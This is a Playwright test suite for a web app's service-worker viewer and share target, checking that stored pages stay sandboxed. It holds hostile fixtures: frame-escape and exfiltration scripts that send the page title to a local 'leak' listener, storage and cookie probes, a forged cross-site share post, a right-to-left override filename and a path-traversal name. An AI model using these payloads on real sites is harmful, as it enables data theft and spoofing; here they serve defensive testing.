// With the service worker in control: stored pages shown in the worker's wrapper, sandboxed and
// held in their frame, and pages shared to the installed app through its share target.
import { spawn } from 'node:child_process';
import { createServer, type Server } from 'node:http';
import { mkdtemp, rm } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { chromium, expect, test, type BrowserContext, type Page } from '@playwright/test';
import { BlobWriter, TextReader, ZipWriter } from '@zip.js/zip.js/lib/zip-core-custom.js';
import { passOverlay, recordToasts, toasts } from './helpers';
import { closeAdvert, makePlan, openLibrary, planRow, plantPlans, savePlan, storedPlans } from './plans';

const ROOT = fileURLToPath(new URL('..', import.meta.url));
/** A server of its own beside the suite's, a few ports above it. */
const PORT = (Number(process.env.E2E_PORT) || 4391) + 7;
/** Where an escaping page would send what it carries: a listener that counts every request. */
const LEAK_PORT = PORT + 1;
/** Another site, on another loopback origin, that posts to the share target. */
const SITE_PORT = PORT + 2;

test.describe.configure({ mode: 'serial' });

let stop: () => Promise<void> = async () => undefined;
const leaks: string[] = [];
let leakServer: Server;
let siteServer: Server;
let sitePage = '';
let context: BrowserContext;
let profile = '';
const url = `http://127.0.0.1:${PORT}/`;

const listen = (server: Server, port: number) =>
  new Promise<void>((resolve) => server.listen(port, '127.0.0.1', () => resolve()));

test.beforeAll(async () => {
  leakServer = createServer((req, res) => {
    leaks.push(`${req.method} ${req.url}`);
    res.end('got it');
  });
  siteServer = createServer((_req, res) => {
    res.setHeader('Content-Type', 'text/html');
    res.end(sitePage);
  });
  await Promise.all([listen(leakServer, LEAK_PORT), listen(siteServer, SITE_PORT)]);
  const child = spawn(process.execPath, ['scripts/serve.mjs'], {
    cwd: ROOT,
    env: { ...process.env, PORT: String(PORT) },
    stdio: 'ignore',
  });
  const gone = new Promise<void>((resolve) => child.once('exit', () => resolve()));
  stop = async () => {
    child.kill();
    await gone;
  };
  await expect
    .poll(
      () =>
        fetch(url).then(
          (r) => r.ok,
          () => false,
        ),
      { timeout: 15_000 },
    )
    .toBe(true);
  // A profile on disk with service workers allowed, as an installed app has.
  profile = await mkdtemp(join(tmpdir(), 'skirmark-installed-'));
  const { launchOptions } = test.info().project.use;
  context = await chromium.launchPersistentContext(profile, {
    ...launchOptions,
    viewport: { width: 960, height: 540 },
    serviceWorkers: 'allow',
  });
});

test.afterAll(async () => {
  leakServer?.close();
  siteServer?.close();
  await context?.close();
  await rm(profile, { recursive: true, force: true });
  await stop();
});

async function startApp(page: Page) {
  await page.bringToFront();
  await page.clock.install();
  await page.goto(url);
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  // The worker registers after the intro and takes the page over once installed.
  await page.clock.runFor(2500);
  await expect
    .poll(() => page.evaluate(() => navigator.serviceWorker.controller !== null), { timeout: 30_000 })
    .toBe(true);
}

/** What a page tries to reach of the app's: each answer written into the page itself. */
const PROBE = `<script>
(async () => {
  const out = [];
  const tryIt = async (name, f) => { try { out.push(name + ':' + (await f())); } catch (e) { out.push(name + ':blocked'); } };
  await tryIt('localStorage', () => String(localStorage.getItem('secret')));
  await tryIt('files', async () => { await navigator.storage.getDirectory(); return 'open'; });
  await tryIt('indexedDB', () => new Promise((ok, ko) => { const r = indexedDB.open('x'); r.onsuccess = () => ok('open'); r.onerror = () => ko(r.error); }));
  await tryIt('cookie', () => document.cookie === '' ? 'empty' : document.cookie);
  await tryIt('fetch', async () => (await fetch('${url}')).status);
  await tryIt('popup', () => String(window.open('about:blank')));
  await tryIt('top', () => String(top.location.href));
  document.getElementById('out').textContent = out.join(' ');
})();
</script>`;

const LEAK = `http://127.0.0.1:${LEAK_PORT}/leak`;
const pageWith = (body: string, head = '') =>
  `<!DOCTYPE html><html><head><title>x</title>${head}</head><body><p id="out">nothing ran</p>${body}</body></html>`;
/** Every way out of its frame a page might try, one page each: the first that worked would end the page. */
const ESCAPES: Record<string, string> = {
  'skm_20200101000001.html': pageWith(
    `<script>location.href = '${LEAK}?location&secret=' + document.title;</script>`,
  ),
  'skm_20200101000002.html': pageWith(`<script>top.location.href = '${LEAK}?top';</script>`),
  'skm_20200101000003.html': pageWith('', `<meta http-equiv="refresh" content="0;url=${LEAK}?refresh">`),
  'skm_20200101000004.html': pageWith(
    `<script>const w = window.open('${LEAK}?popup'); if (w) w.location = '${LEAK}?steered';</script>`,
  ),
  'skm_20200101000005.html': pageWith(
    `<script>history.pushState({}, '', '/'); history.replaceState({}, '', '${url}');</script>`,
  ),
  'skm_20200101000006.html': pageWith(
    `<a id="a" href="${LEAK}?link" target="_top">x</a><script>a.click();</script>`,
  ),
  'skm_20200101000007.html': pageWith(
    `<form id="f" action="${LEAK}?form" method="post" target="_top"><input name="x" value="1"></form><script>f.submit();</script>`,
  ),
  'skm_20200101000008.html': pageWith(`<script>location.href = '${url}';</script>`),
};

/** View from the library: the wrapper in a tab of its own, the page in its one frame. */
async function view(page: Page, name: string) {
  const wrapper = context.waitForEvent('response', (r) => r.url().includes(`/view/${name}`));
  const inner = context.waitForEvent('response', (r) => r.url().endsWith(`/view-page/${name}`));
  const opened = context.waitForEvent('page');
  await planRow(page, name).getByRole('button', { name: 'Play Plan' }).click();
  const [tab, answer, pageAnswer] = await Promise.all([opened, wrapper, inner]);
  await tab.waitForLoadState();
  // The page's player is at the end of its body: by the frame's load it has run.
  await pageAnswer.frame().waitForLoadState('load');
  return { tab, answer, pageAnswer, frame: tab.frameLocator('iframe#page') };
}

test('a stored page plays in the worker’s wrapper, sandboxed, out of reach of the app’s storage', async () => {
  const page = await context.newPage();
  await recordToasts(page);
  await startApp(page);
  await page.evaluate(() => {
    localStorage.setItem('secret', 'the player’s own');
    document.cookie = 'skm=1';
  });
  await makePlan(page);
  await savePlan(page);
  await closeAdvert(page);
  const [saved] = await storedPlans(page);
  const planted = 'skm_20200101000000.html';
  await plantPlans(page, { [planted]: pageWith(PROBE) });
  await page.reload();
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  await openLibrary(page);

  // The real page: its own player runs in the frame, the address bar names the plan.
  const real = await view(page, saved.name);
  expect(real.answer.fromServiceWorker()).toBe(true);
  expect(real.tab.url()).toBe(`${url}view/${saved.name}?close=Close`);
  const outer = (await real.answer.allHeaders())['content-security-policy'];
  expect(outer).toContain(`frame-src ${url}view-page/${saved.name};`);
  expect(outer).toContain("frame-ancestors 'none'");
  const inner = (await real.pageAnswer.allHeaders())['content-security-policy'];
  expect(inner).toMatch(/^sandbox allow-scripts;/);
  expect(inner).not.toMatch(/allow-popups|allow-top-navigation|allow-forms|allow-same-origin/);
  // No sandbox attribute: the sandbox comes with the answer, which only the worker gives.
  expect(await real.tab.locator('iframe#page').getAttribute('sandbox')).toBeNull();
  await expect(real.frame.locator('#bigplay')).toBeVisible();
  // Focus is in the frame: the page's keys work without a first tap.
  expect(await real.tab.evaluate(() => document.activeElement?.id)).toBe('page');
  await real.frame.locator('#bigplay').click();
  await expect(real.frame.locator('#ibutton1')).toHaveClass(/pause/);
  expect(await real.tab.evaluate(() => window.opener)).toBeNull();
  await real.tab.screenshot({ path: 'test-results/viewer-wrapper.png' });
  // Close: the tab the app opened goes, and the library is there again.
  const closed = real.tab.waitForEvent('close');
  await real.tab.getByRole('button', { name: 'Close' }).click();
  await closed;
  await expect(page.locator('#share-panel')).toBeVisible();

  // The planted one: its script runs, and reaches nothing.
  const bad = await view(page, planted);
  await expect(bad.frame.locator('#out')).not.toHaveText('nothing ran');
  await expect(bad.frame.locator('#out')).toHaveText(
    'localStorage:blocked files:blocked indexedDB:blocked cookie:blocked fetch:blocked popup:null top:blocked',
  );
  await bad.tab.close();

  // A name that is no plan of the library gets nothing, however it is spelt.
  for (const odd of ['not-there.html', '..%2Fsecret.html', 'notes.txt']) {
    const tab = await context.newPage();
    const answer = await tab.goto(`${url}view/${odd}`);
    expect([odd, answer?.status(), answer?.fromServiceWorker()]).toEqual([odd, 404, true]);
    await tab.close();
  }
  // The page's own address, opened as a tab, leads to the wrapper: never a page at an address of the app's.
  const direct = await context.newPage();
  await direct.goto(`${url}view-page/${saved.name}`);
  await direct.waitForURL(`${url}view/${saved.name}`);
  await expect(direct.frameLocator('iframe#page').locator('#bigplay')).toBeVisible();
  await direct.close();
  expect(await page.evaluate(() => localStorage.getItem('secret'))).toBe('the player’s own');
  await page.close();
});

test('a viewed page cannot leave its frame: no navigation, popup, link, form or address of the app’s', async () => {
  const page = await context.newPage();
  await startApp(page);
  await plantPlans(page, ESCAPES);
  await page.reload();
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  await openLibrary(page);
  const tabsBefore = context.pages().length;
  for (const name of Object.keys(ESCAPES)) {
    const seen = await view(page, name);
    // Long enough for every timer and redirect the page set off.
    await seen.tab.waitForTimeout(1500);
    expect([name, seen.tab.url()]).toEqual([name, `${url}view/${name}?close=Close`]);
    expect([name, context.pages().length]).toEqual([name, tabsBefore + 1]);
    await seen.tab.close();
  }
  expect(leaks).toEqual([]);
  await page.close();
});

/** The share sheet's post, made by a page of another site: any website can send one. */
function postingSite(files: { name: string; text: string; base64?: boolean; type?: string }[]) {
  return `<!DOCTYPE html><html><body><script>
    const form = document.createElement('form');
    form.method = 'POST';
    form.action = '${url}share-target';
    form.enctype = 'multipart/form-data';
    const input = document.createElement('input');
    input.type = 'file';
    input.name = 'plan';
    input.multiple = true;
    const data = new DataTransfer();
    for (const f of ${JSON.stringify(files).replace(/</g, '\\u003c')}) {
      const body = f.base64 ? Uint8Array.from(atob(f.text), (c) => c.charCodeAt(0)) : f.text;
      data.items.add(new File([body], f.name, { type: f.type || 'text/html' }));
    }
    input.files = data.files;
    form.appendChild(input);
    document.body.appendChild(form);
    form.submit();
  </script></body></html>`;
}

const sharedLeft = (page: Page) =>
  page.evaluate(async () => (await (await caches.open('skirmark-shared')).keys()).length);

test('a share posted by another site is asked about, naming its files; declined, nothing joins', async () => {
  const page = await context.newPage();
  await recordToasts(page);
  await startApp(page);
  const [saved] = await storedPlans(page);
  const before = (await storedPlans(page)).map((p) => p.name);
  sitePage = postingSite([
    { name: 'queen \u202echarge.html', text: saved.text },
    { name: 'second.html', text: saved.text },
  ]);
  await page.goto(`http://localhost:${SITE_PORT}/`);
  await page.waitForURL(`${url}?shared=1`);
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  const ask = page.getByRole('alertdialog', { name: 'Add 2 shared plans?' });
  await expect(ask).toBeVisible();
  await expect(ask.locator('.popup-detail')).toHaveText('queen charge.html\nsecond.html');
  await page.screenshot({ path: 'test-results/shared-ask.png' });
  await ask.getByRole('button', { name: 'Cancel' }).click();
  await expect(ask).toBeHidden();
  await page.clock.runFor(3000);
  expect((await storedPlans(page)).map((p) => p.name)).toEqual(before);
  expect(await toasts(page)).toEqual([]);
  expect(await sharedLeft(page)).toBe(0);
  expect(page.url()).toBe(url);
  await page.close();
});

test('a share the player accepts joins the library as fresh pages of ours', async () => {
  const page = await context.newPage();
  await recordToasts(page);
  await startApp(page);
  const [saved] = await storedPlans(page);
  const before = (await storedPlans(page)).map((p) => p.name);
  // Another plan than the one stored (a plan the library holds is not added twice).
  const theirs = saved.text.replace(/"name":"[^"]*"/, '"name":"From a clan mate"');
  const foreign = theirs.replace('</body>', '<script>alert(1)</script></body>');
  sitePage = postingSite([{ name: 'from a clan mate.html', text: foreign }]);
  await page.clock.install();
  await page.goto(`http://localhost:${SITE_PORT}/`);
  await page.waitForURL(`${url}?shared=1`);
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  const ask = page.getByRole('alertdialog', { name: 'Add 1 shared plan?' });
  await expect(ask.locator('.popup-detail')).toHaveText('from a clan mate.html');
  await ask.getByRole('button', { name: 'OK' }).click();
  await expect.poll(async () => (await storedPlans(page)).length).toBe(before.length + 1);
  const added = (await storedPlans(page)).find((p) => !before.includes(p.name))!;
  expect(added.name).toMatch(/^skm_\d{14}\.html$/);
  const block = (t: string) => t.match(/<script type="application\/json" id="skm-plan">([^<]*)</)?.[1];
  expect(block(added.text)).toBe(block(theirs));
  expect(added.text).not.toContain('alert(1)');
  await expect.poll(() => toasts(page)).toContain(`${added.name} has been added to your plans.`);
  // The address is the app's own again: a reload takes nothing twice.
  expect(page.url()).toBe(url);
  expect(await sharedLeft(page)).toBe(0);
  await page.close();
});

test('a backup shared to the app is asked about, then its plans join the library', async () => {
  const page = await context.newPage();
  await recordToasts(page);
  await startApp(page);
  const stored = await storedPlans(page);
  const before = stored.map((p) => p.name);
  const zip = new ZipWriter(new BlobWriter('application/zip'));
  const theirs = stored[0].text.replace(/"name":"[^"]*"/, '"name":"Backed up"');
  await zip.add('skm_20200101100000.html', new TextReader(theirs));
  await zip.add('skm_20200102100000.html', new TextReader(stored[0].text));
  const bytes = Buffer.from(await (await zip.close()).arrayBuffer()).toString('base64');
  sitePage = postingSite([
    { name: 'skirmark-plans-2020-01-02.zip', text: bytes, base64: true, type: 'application/zip' },
  ]);
  await page.goto(`http://localhost:${SITE_PORT}/`);
  await page.waitForURL(`${url}?shared=1`);
  await page.locator('.title-bar').waitFor();
  await passOverlay(page);
  // This is the context's fifth start: the rating reminder may come first.
  const rating = page.getByRole('button', { name: 'Remind me later' });
  const ask = page.getByRole('alertdialog', { name: 'Add 1 shared plan?' });
  await expect(ask.or(rating)).toBeVisible();
  if (await rating.isVisible()) await rating.click();
  await expect(ask.locator('.popup-detail')).toHaveText('skirmark-plans-2020-01-02.zip');
  await ask.getByRole('button', { name: 'OK' }).click();
  await expect.poll(() => toasts(page)).toContain('1 plan added, 1 already in your library');
  expect((await storedPlans(page)).map((p) => p.name).sort()).toEqual(
    [...before, 'skm_20200101100000.html'].sort(),
  );
  expect(await sharedLeft(page)).toBe(0);
  await page.close();
});

test('a post of 11 files is refused whole: 413, nothing kept', async () => {
  const page = await context.newPage();
  await startApp(page);
  const before = (await storedPlans(page)).map((p) => p.name);
  sitePage = postingSite(Array.from({ length: 11 }, (_, i) => ({ name: `p${i}.html`, text: 'x' })));
  const refused = page.waitForResponse((r) => r.url() === `${url}share-target`);
  await page.goto(`http://localhost:${SITE_PORT}/`);
  const answer = await refused;
  expect([answer.status(), answer.fromServiceWorker()]).toEqual([413, true]);
  expect(await sharedLeft(page)).toBe(0);
  await page.goto(url);
  await page.locator('.title-bar').waitFor();
  expect((await storedPlans(page)).map((p) => p.name)).toEqual(before);
  await page.close();
});
